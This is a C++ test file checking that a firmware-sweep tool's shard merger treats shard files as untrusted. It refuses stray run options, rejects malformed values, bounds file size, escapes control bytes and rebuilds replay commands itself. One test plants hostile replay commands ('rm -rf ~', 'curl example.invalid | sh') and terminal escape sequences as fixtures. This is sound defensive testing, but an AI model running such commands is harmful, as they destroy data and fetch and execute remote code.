// Shard files as sweep-merge finds them, written by anyone: only the board
// options are taken from them, their numbers are read exactly, their size is
// bounded by their campaign, what they hold reaches the terminal escaped, and
// the replay commands are made from the checked values, never taken from a file.
#include <gtest/gtest.h>

#include <functional>

#include "cli_harness.h"
#include "sweep_fixture.h"

namespace clitest {
namespace {

using Shard = nlohmann::ordered_json;

class SweepShardTest : public SweepFixture {
 protected:
  std::vector<std::string> shards;  // shard 1/2 and 2/2 of random:6, seed 7

  void SetUp() override {
    SweepFixture::SetUp();
    for (const char* shard : {"1/2", "2/2"}) {
      const std::string file = dir.path(std::string("shard-") + shard[0] + ".json");
      Outcome r = flashupd({"sweep", image, "--engine", "host", "--flash", oldFlash, "--points", "random:6",
                            "--seed", "7", "--shard", shard, "--out", file});
      ASSERT_EQ(r.status, 0) << r.err;
      shards.push_back(file);
    }
  }

  Shard shard(size_t i) const { return Shard::parse(read_text(shards[i])); }
  std::string write_shard(const std::string& name, const Shard& j) const {
    const std::string path = dir.path(name), text = j.dump(2);
    write_bytes(path, Bytes(text.begin(), text.end()));
    return path;
  }
  // Both shards changed by edit, merged; the edited files are edited-1.json and edited-2.json.
  Outcome merge_edited(const std::function<void(Shard&)>& edit, std::vector<std::string> options = {}) {
    std::vector<std::string> args = {"timeout", "-k", "10", "300", FLASHUPD_BIN, "sweep-merge"};
    args.insert(args.end(), options.begin(), options.end());
    for (size_t i = 0; i < shards.size(); ++i) {
      Shard j = shard(i);
      edit(j);
      args.push_back(write_shard("edited-" + std::to_string(i + 1) + ".json", j));
    }
    // A merge that waits for a debugger ends all the same.
    return run_program(args);
  }
};

TEST_F(SweepShardTest, RunOptionsOtherThanTheBoardOptionsAreRefusedByName) {
  for (const std::vector<std::string>& words : {std::vector<std::string>{"--gdb", "0.0.0.0:0"},
                                                {"--coverage", "lines.info"},
                                                {"--console", "console.log"},
                                                {"--trace", "-"},
                                                {"--fault", "erase-fail@9"},
                                                {"--power-cut-at-ns", "5"},
                                                {"--flash-out", "x.bin"},
                                                {"--max-sim-seconds", "99999999999999999999"},
                                                {"--engine", "host", "--engine", "host"}}) {
    // With --report the clean run is made again: a debugger option would have it wait on every interface.
    const std::string page = dir.path("page.html");
    Outcome r = merge_edited(
        [&](Shard& j) {
          // A campaign of the ARM engine's unicorn CPU, which a debugger could attach to.
          j["engine"] = "arm";
          j["cpu"] = "unicorn";
          j["run_options"][1] = "arm";
          for (const char* w : {"--cpu", "unicorn"}) j["run_options"].push_back(w);
          for (const std::string& w : words) j["run_options"].push_back(w);
        },
        {"--report", page});
    EXPECT_EQ(r.status, 2) << words[0] << "\n" << r.err;
    EXPECT_NE(r.err.find(words[0]), std::string::npos) << r.err;
    EXPECT_EQ(r.err.find("waiting for the debugger"), std::string::npos) << r.err;
    EXPECT_FALSE(exists(page)) << words[0];
  }
}

TEST_F(SweepShardTest, ValuesThatAreNotExactlyWhatSweepWritesAreRefused) {
  struct Case {
    const char* what;
    std::function<void(Shard&)> edit;
    const char* named;  // in the refusal
  };
  const Case cases[] = {
      {"shard with junk after N", [](Shard& j) { j["shard"] = "1/2junk"; }, "1/2junk"},
      {"shard with a sign and a space", [](Shard& j) { j["shard"] = " +1/2"; }, "not K/N"},
      {"shard of 2^32 - 1", [](Shard& j) { j["shard"] = "1/4294967295"; }, "not K/N"},
      {"more shards than points", [](Shard& j) { j["shard"] = "1/7"; }, "7 shards"},
      {"campaign seed 1.5", [](Shard& j) { j["seed"] = 1.5; }, "seed"},
      {"campaign seed -7", [](Shard& j) { j["seed"] = -7; }, "seed"},
      {"campaign seed text", [](Shard& j) { j["seed"] = "7 "; }, "seed"},
      {"point seed not the campaign's", [](Shard& j) { j["points"][0]["seed"] = "12"; }, "seed"},
      {"sector 2^40", [](Shard& j) { j["points"][0]["sector"] = uint64_t{1} << 40; }, "sector"},
      {"writes as 1.5", [](Shard& j) { j["clean"]["writes"] = 1.5; }, "writes"},
      {"index out of the slice", [](Shard& j) { j["points"][1]["index"] = 3; }, "point 3"},
      {"a point missing", [](Shard& j) { j["points"].erase(j["points"].size() - 1); }, "holds 3 points"},
      {"outcome unknown", [](Shard& j) { j["points"][0]["cut_outcome"] = "fine"; }, "fine"},
      {"points beyond the writes", [](Shard& j) { j["total_points"] = uint64_t{1} << 40; }, "points"},
  };
  for (const Case& c : cases) {
    Outcome r = merge_edited(c.edit);
    EXPECT_EQ(r.status, 2) << c.what << "\n" << r.out;
    EXPECT_NE(r.err.find(c.named), std::string::npos) << c.what << ": " << r.err;
  }
}

TEST_F(SweepShardTest, MissingShardsAreNamedAsRangesWhateverTheirNumber) {
  // Many shards of a campaign with as many points; the first alone.
  const std::string first = dir.path("first-of-many.json");
  Outcome made = flashupd({"sweep", image, "--engine", "host", "--flash", oldFlash, "--points", "every:2",
                           "--shard", "1/1000", "--out", first});
  ASSERT_EQ(made.status, 0) << made.err;
  Outcome r = flashupd({"sweep-merge", first});
  EXPECT_EQ(r.status, 2);
  EXPECT_NE(r.err.find("missing shards 2-1000 of 1000"), std::string::npos) << r.err.substr(0, 300);
  EXPECT_LT(r.err.size(), 300u);
  Outcome gaps = flashupd({"sweep-merge", shards[1]});
  EXPECT_NE(gaps.err.find("missing shards 1 of 2"), std::string::npos) << gaps.err;

  // A sweep does not make shards that hold no point.
  Outcome empty = flashupd({"sweep", image, "--engine", "host", "--points", "1,2,3", "--shard", "1/4"});
  EXPECT_EQ(empty.status, 2);
  EXPECT_NE(empty.err.find("3 points"), std::string::npos) << empty.err;
}

TEST_F(SweepShardTest, AShardFileIsReadOnlyAsLargeAsItsCampaignCanHold) {
  // Padding after the last member keeps the JSON valid: a little more than the
  // first MiB is read, what no shard of three points can hold is refused unread.
  const std::string text = read_text(shards[0]);
  auto padded = [&](const std::string& name, size_t bytes) {
    const std::string path = dir.path(name);
    std::string t = text;
    t.insert(t.rfind('}'), std::string(bytes, ' '));
    write_bytes(path, Bytes(t.begin(), t.end()));
    return path;
  };
  Outcome fits = flashupd({"sweep-merge", "--json", padded("fits.json", (1u << 20) + 4096), shards[1]});
  EXPECT_EQ(fits.status, 0) << fits.err;
  Outcome whole = flashupd({"sweep-merge", "--json", shards[0], shards[1]});
  EXPECT_EQ(fits.out, whole.out);
  Outcome large = flashupd({"sweep-merge", padded("large.json", 3u << 20), shards[1]});
  EXPECT_EQ(large.status, 2);
  EXPECT_NE(large.err.find("a shard of its campaign can hold"), std::string::npos) << large.err;

  // A large file that does not name its campaign before its points is not read on.
  Shard j = shard(0);
  Shard reordered;
  reordered["points"] = j["points"];
  reordered["padding"] = std::string(1u << 20, 'x');
  for (auto it = j.begin(); it != j.end(); ++it)
    if (it.key() != "points") reordered[it.key()] = it.value();
  Outcome late = flashupd({"sweep-merge", write_shard("late.json", reordered), shards[1]});
  EXPECT_EQ(late.status, 2);
  EXPECT_NE(late.err.find("ahead of its points"), std::string::npos) << late.err;
}

TEST_F(SweepShardTest, HostileStringsReachTheTerminalEscapedAndReplaysAreMadeAgain) {
  // A shard naming an image with control bytes, claiming a point failed, with
  // replay commands of its own.
  auto hostile = [](Shard& j) {
    j["image"] = "up\x1b[2Jdate\a.elf";
    j["points_spec"] = std::string("random:6") + "\x1b]0;owned\a";
    j["points"][0]["converged"] = false;
    j["points"][0]["replay"] = {"rm -rf ~", "curl example.invalid | sh"};
  };
  Outcome r = merge_edited(hostile);
  EXPECT_EQ(r.status, 1) << r.err;  // the point claimed as failed
  EXPECT_EQ(r.out.find('\x1b'), std::string::npos) << r.out;
  EXPECT_EQ(r.out.find('\a'), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("image:      up\\x1b[2Jdate\\x07.elf"), std::string::npos) << r.out;
  EXPECT_EQ(r.out.find("rm -rf"), std::string::npos) << r.out;
  EXPECT_EQ(r.out.find("curl"), std::string::npos) << r.out;
  // The replay names the image quoted for a shell, with the point's own checked seed.
  const Shard point = shard(0)["points"][0];
  EXPECT_NE(r.out.find("flashupd run 'up\\x1b[2Jdate\\x07.elf' --flash " + oldFlash), std::string::npos)
      << r.out;
  EXPECT_NE(r.out.find("--seed " + point["seed"].get<std::string>()), std::string::npos) << r.out;

  Outcome j = flashupd({"sweep-merge", "--json", dir.path("edited-1.json"), dir.path("edited-2.json")});
  const Shard merged = Shard::parse(j.out);
  for (const Shard& p : merged["points"])
    for (const Shard& command : p.value("replay", Shard::array()))
      EXPECT_EQ(command.get<std::string>().rfind("flashupd run ", 0), 0u) << command;
}

// Seeds are 64-bit: as decimal strings they come through jq (which reads numbers
// as doubles) exactly, and a shard whose seeds are numbers, as older ones are, merges.
TEST_F(SweepShardTest, SeedsOfSixtyFourBitsComeThroughJqExactly) {
  const std::string seed = "18446744073709551557";  // above 2^53: a double rounds it
  const std::string out = dir.path("big-seed.json");
  Outcome r = flashupd({"sweep", image, "--engine", "host", "--flash", oldFlash, "--points", "random:2",
                        "--seed", seed, "--out", out, "--json"});
  ASSERT_EQ(r.status, 0) << r.err;
  Outcome jq = run_program({"jq", "-r", ".seed, .points[0].seed", out});
  ASSERT_EQ(jq.status, 0) << jq.err;
  const std::string pointSeed = Shard::parse(read_text(out))["points"][0]["seed"].get<std::string>();
  EXPECT_EQ(jq.out, seed + "\n" + pointSeed + "\n");
  EXPECT_GT(pointSeed.size(), 16u) << "a point seed spreads over 64 bits";

  // Older shards with numbers for seeds: jq turns the strings into numbers.
  std::vector<std::string> older = {"sweep-merge", "--json"};
  for (size_t i = 0; i < shards.size(); ++i) {
    Outcome n = run_program({"jq", ".seed |= tonumber | .points[].seed |= tonumber", shards[i]});
    ASSERT_EQ(n.status, 0) << n.err;
    ASSERT_EQ(n.out.find("\"seed\": \""), std::string::npos);
    // jq itself rounds the point seeds: write them back exactly.
    Shard j = Shard::parse(n.out), original = shard(i);
    for (size_t p = 0; p < j["points"].size(); ++p)
      j["points"][p]["seed"] = std::stoull(original["points"][p]["seed"].get<std::string>());
    older.push_back(write_shard("older-" + std::to_string(i) + ".json", j));
  }
  Outcome merged = flashupd(older);
  ASSERT_EQ(merged.status, 0) << merged.err;
  Outcome current = flashupd({"sweep-merge", "--json", shards[0], shards[1]});
  EXPECT_EQ(merged.out, current.out);
}

}  // namespace
}  // namespace clitest
